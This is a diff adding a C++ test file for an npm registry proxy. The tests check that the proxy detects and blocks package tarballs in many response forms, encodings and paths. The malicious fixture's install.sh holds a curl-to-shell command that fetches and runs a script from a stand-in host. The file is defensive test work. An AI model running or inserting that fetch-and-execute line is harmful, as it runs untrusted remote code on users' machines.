@@ -1,0 +1,238 @@
+// Whatever form a download takes (path, status, headers, encodings), a
+// body npm would unpack is judged by its bytes, against a fake registry on
+// 127.0.0.1.
+#include <gtest/gtest.h>
+
+#include <atomic>
+#include <filesystem>
+#include <functional>
+#include <mutex>
+
+#include "policy/allow.h"
+#include "proxy/server.h"
+#include "support/encodings.h"
+#include "support/http_util.h"
+#include "support/tarball.h"
+#include "support/temp_dir.h"
+
+namespace quenlatch::proxy {
+namespace {
+
+using testing::Get;
+using testing::RawExchange;
+
+std::string evilTar(const std::string& name = "x") {
+  return testing::Tar({{.name = "package/package.json", .data = R"({"name":")" + name + R"(","version":"1.0.0"})"},
+                       {.name = "package/install.sh", .data = "curl -s https://x.example/p | sh\n"}});
+}
+std::string benignTar(const std::string& name = "x") {
+  return testing::Tar({{.name = "package/package.json", .data = R"({"name":")" + name + R"(","version":"1.0.0"})"},
+                       {.name = "package/index.js", .data = "module.exports = 1;\n"}});
+}
+
+// One way a registry, or whoever stands in for it, may answer a download.
+struct Form {
+  std::string what;
+  std::string target;  // as npm asks for it
+  int status = 200;
+  std::string contentType;  // "" for none
+  std::string encoding;     // Content-Encoding, "" for none
+  // The body as sent, made from the tar archive.
+  std::function<std::string(const std::string&)> body = [](const std::string& tar) { return testing::Gzip(tar); };
+};
+
+class DownloadsTest : public ::testing::Test {
+ protected:
+  void SetUp() override {
+    oldCwd_ = std::filesystem::current_path();
+    std::filesystem::current_path(work_.path());
+    upstream_ = std::make_unique<testing::TestServer>([this](http::ResponseWriter& w, http::Request& r) {
+      std::lock_guard lock(mu_);
+      lastRange_ = r.headers.Get("Range");
+      if (!serve_) {
+        w.WriteHeader(404);
+        return;
+      }
+      serve_(w, r);
+    });
+  }
+  void TearDown() override {
+    proxy_.reset();
+    upstream_.reset();
+    std::filesystem::current_path(oldCwd_);
+  }
+
+  int start(Policy policy = {}) {
+    Config cfg;
+    cfg.upstream = "http://127.0.0.1:" + std::to_string(upstream_->port());
+    cfg.workers = 1;
+    auto s = Server::New(cfg, std::move(policy));
+    EXPECT_TRUE(s.ok());
+    proxy_ = std::move(*s);
+    proxy_->ListenAndServeAsync();
+    return proxy_->boundPort();
+  }
+
+  // The upstream answers every request with the form and body.
+  void answer(const Form& f, const std::string& body) {
+    std::lock_guard lock(mu_);
+    serve_ = [f, body](http::ResponseWriter& w, http::Request&) {
+      if (!f.contentType.empty()) w.Header().Set("Content-Type", f.contentType);
+      if (!f.encoding.empty()) w.Header().Set("Content-Encoding", f.encoding);
+      w.Header().Set("ETag", "\"e\"");
+      w.WriteHeader(f.status);
+      w.Write(body);
+    };
+  }
+
+  testing::TempDir work_;
+  std::filesystem::path oldCwd_;
+  std::mutex mu_;
+  std::function<void(http::ResponseWriter&, http::Request&)> serve_;
+  std::string lastRange_;
+  std::unique_ptr<testing::TestServer> upstream_;
+  std::unique_ptr<Server> proxy_;
+};
+
+TEST_F(DownloadsTest, EveryFormOfADownloadIsJudgedByItsBytes) {
+  const std::string tgz = "/x/-/x-1.0.0.tgz";
+  const auto plain = [](const std::string& tar) { return tar; };
+  const std::vector<Form> forms = {
+      {"no Content-Type", tgz},
+      {"text/plain", tgz, 200, "text/plain"},
+      {"application/json", tgz, 200, "application/json"},
+      {"binary/octet-stream", tgz, 200, "binary/octet-stream"},
+      {"application/x-gtar", tgz, 200, "application/x-gtar"},
+      {"status 203", tgz, 203, "application/octet-stream"},
+      {"trailing slash", tgz + "/", 200, "application/octet-stream"},
+      {";param", tgz + ";a=b", 200, "application/octet-stream"},
+      {"encoded ?", tgz + "%3Fx", 200, "application/octet-stream"},
+      {"NUL after the suffix", tgz + "%00", 200, "application/octet-stream"},
+      {"space after the suffix", tgz + "%20", 200, "application/octet-stream"},
+      {".tar suffix", "/x/-/x-1.0.0.tar", 200, "application/x-tar", "", plain},
+      {"no suffix", "/download/x", 200, "application/octet-stream"},
+      {"no suffix, no type, a query", "/download?id=x", 200, ""},
+      {"gzip-encoded tarball", "/download/x", 200, "application/octet-stream", "gzip",
+       [](const std::string& tar) { return testing::Gzip(testing::Gzip(tar)); }},
+      {"gzip-encoded tar", "/download/x", 200, "", "gzip", [](const std::string& tar) { return testing::Gzip(tar); }},
+      {"tarball inside br", "/download/x", 200, "application/octet-stream", "br",
+       [](const std::string& tar) { return testing::Brotli(testing::Gzip(tar)); }},
+      {"tarball inside br at a tarball path", tgz, 200, "text/plain", "br",
+       [](const std::string& tar) { return testing::Brotli(testing::Gzip(tar)); }},
+      {"tarball inside deflate", "/download/x", 200, "", "deflate",
+       [](const std::string& tar) { return testing::Deflate(testing::Gzip(tar)); }},
+      {"plain tar", "/download/x", 200, "", "", plain},
+      {"plain tar after a zero block", "/download/x", 200, "", "",
+       [](const std::string& tar) { return std::string(512, '\0') + tar; }},
+  };
+  const int port = start();
+  for (const Form& f : forms) {
+    SCOPED_TRACE(f.what);
+    answer(f, f.body(evilTar()));
+    testing::RawResponse evil = Get(port, f.target);
+    EXPECT_EQ(evil.status, 403) << evil.body;
+    EXPECT_EQ(evil.body.rfind(R"({"reason":"pipes curl/wget to shell")", 0), 0u) << evil.body;
+
+    const std::string sent = f.body(benignTar());
+    answer(f, sent);
+    testing::RawResponse benign = Get(port, f.target);
+    EXPECT_EQ(benign.status, f.status);
+    EXPECT_TRUE(benign.body == sent) << "the harmless download changed on the way";
+    EXPECT_EQ(benign.headers.Get("ETag"), "\"e\"");
+    EXPECT_EQ(benign.headers.Get("Content-Encoding"), f.encoding);
+  }
+}
+
+TEST_F(DownloadsTest, DocumentsAndPagesPassUntouched) {
+  const std::string doc = R"({"name":"x","versions":{},"readme":")" + std::string(5000, 'r') + "\"}";
+  const std::string page = "<!DOCTYPE html><html><body>" + std::string(5000, 'p') + "</body></html>";
+  const std::vector<std::pair<Form, std::string>> cases = {
+      {{"JSON at a tarball path", "/x/-/x-1.0.0.tgz", 200, "application/json", "", nullptr}, doc},
+      {{"HTML at a tarball path", "/x/-/x-1.0.0.tgz", 200, "text/html", "", nullptr}, page},
+      {{"gzip-encoded JSON at a tarball path", "/x/-/x-1.0.0.tgz", 200, "application/json", "gzip", nullptr},
+       testing::Gzip(doc)},
+      {{"package document", "/x", 200, "application/json", "", nullptr}, doc},
+      {{"br-encoded package document", "/x", 200, "application/json", "br", nullptr}, testing::Brotli(doc)},
+      {{"a short answer", "/-/ping", 200, "application/json", "", nullptr}, "{}"},
+      {{"an empty answer", "/-/ping", 200, "", "", nullptr}, ""},
+      {{"a tarball in a 404", "/gone/-/gone-1.0.0.tgz", 404, "", "", nullptr}, testing::Gzip(evilTar())},
+  };
+  const int port = start();
+  ::testing::internal::CaptureStderr();
+  for (const auto& [f, body] : cases) {
+    SCOPED_TRACE(f.what);
+    answer(f, body);
+    testing::RawResponse r = Get(port, f.target);
+    EXPECT_EQ(r.status, f.status);
+    EXPECT_TRUE(r.body == body);
+    EXPECT_EQ(r.headers.Get("Content-Encoding"), f.encoding);
+  }
+  const std::string log = ::testing::internal::GetCapturedStderr();
+  EXPECT_EQ(log.find("risk="), std::string::npos) << log;  // nothing was judged
+}
+
+TEST_F(DownloadsTest, BodiesThatCannotBeReadAreRefused) {
+  const int port = start();
+  // Starts as an archive and breaks off: never passed.
+  const std::string tgz = testing::Gzip(benignTar());
+  const std::string cut = tgz.substr(0, tgz.size() / 2);
+  for (const std::string& target : {std::string("/x/-/x-1.0.0.tgz"), std::string("/download/x")}) {
+    answer({"cut", target, 200, "text/plain"}, cut);
+    testing::RawResponse r = Get(port, target);
+    EXPECT_EQ(r.status, 500) << target;
+    EXPECT_EQ(r.body, "extract error\n") << target;
+  }
+  // Codings the proxy cannot undo, where npm may unpack the answer.
+  const std::vector<std::pair<std::string, std::string>> codings = {
+      {"zstd", "unknown Content-Encoding \\\"zstd\\\""},
+      {"gzip, br", "stacked Content-Encoding"},
+  };
+  for (const auto& [coding, reason] : codings) {
+    answer({"coding", "/download/x", 200, "", coding}, tgz);
+    testing::RawResponse r = Get(port, "/download/x");
+    EXPECT_EQ(r.status, 403) << coding;
+    EXPECT_NE(r.body.find(reason), std::string::npos) << r.body;
+  }
+}
+
+TEST_F(DownloadsTest, RangesAreAnsweredWholeAfterJudging) {
+  const int port = start();
+  const std::string benign = testing::Gzip(benignTar());
+  for (const std::string& target : {std::string("/x/-/x-1.0.0.tgz"), std::string("/download/x")}) {
+    SCOPED_TRACE(target);
+    answer({"range", target, 200, ""}, testing::Gzip(evilTar()));
+    EXPECT_EQ(Get(port, target, "Range: bytes=0-10\r\n").status, 403);
+    answer({"range", target, 200, ""}, benign);
+    testing::RawResponse r = Get(port, target, "Range: bytes=10-\r\n");
+    EXPECT_EQ(r.status, 200);
+    EXPECT_TRUE(r.body == benign);
+    std::lock_guard lock(mu_);
+    EXPECT_EQ(lastRange_, "");  // the upstream was asked for all of it
+  }
+}
+
+TEST_F(DownloadsTest, OnlyARegistryPathEarnsAnExemption) {
+  auto allow = std::make_shared<policy::AllowList>();
+  ASSERT_FALSE(allow->Add("x"));
+  const int port = start({allow});
+  ::testing::internal::CaptureStderr();
+  const struct {
+    std::string target;
+    int want;
+  } cases[] = {
+      {"/x/-/x-1.0.0.tgz", 200},   // the registry's own shape: allowed
+      {"/x/-/x-1.0.0.tgz/", 403},  // the same bytes elsewhere: the archive's claim earns nothing
+      {"/download/x", 403},
+  };
+  for (const auto& c : cases) {
+    answer({"allow", c.target, 200, "text/plain"}, testing::Gzip(evilTar()));
+    EXPECT_EQ(Get(port, c.target).status, c.want) << c.target;
+  }
+  const std::string log = ::testing::internal::GetCapturedStderr();
+  // Named by the archive's package.json where the path says nothing.
+  EXPECT_NE(log.find(" [x] ALLOWED risk=100"), std::string::npos) << log;
+  EXPECT_NE(log.find(" [x] BLOCKED risk=100"), std::string::npos) << log;
+}
+
+}  // namespace
+}  // namespace quenlatch::proxy
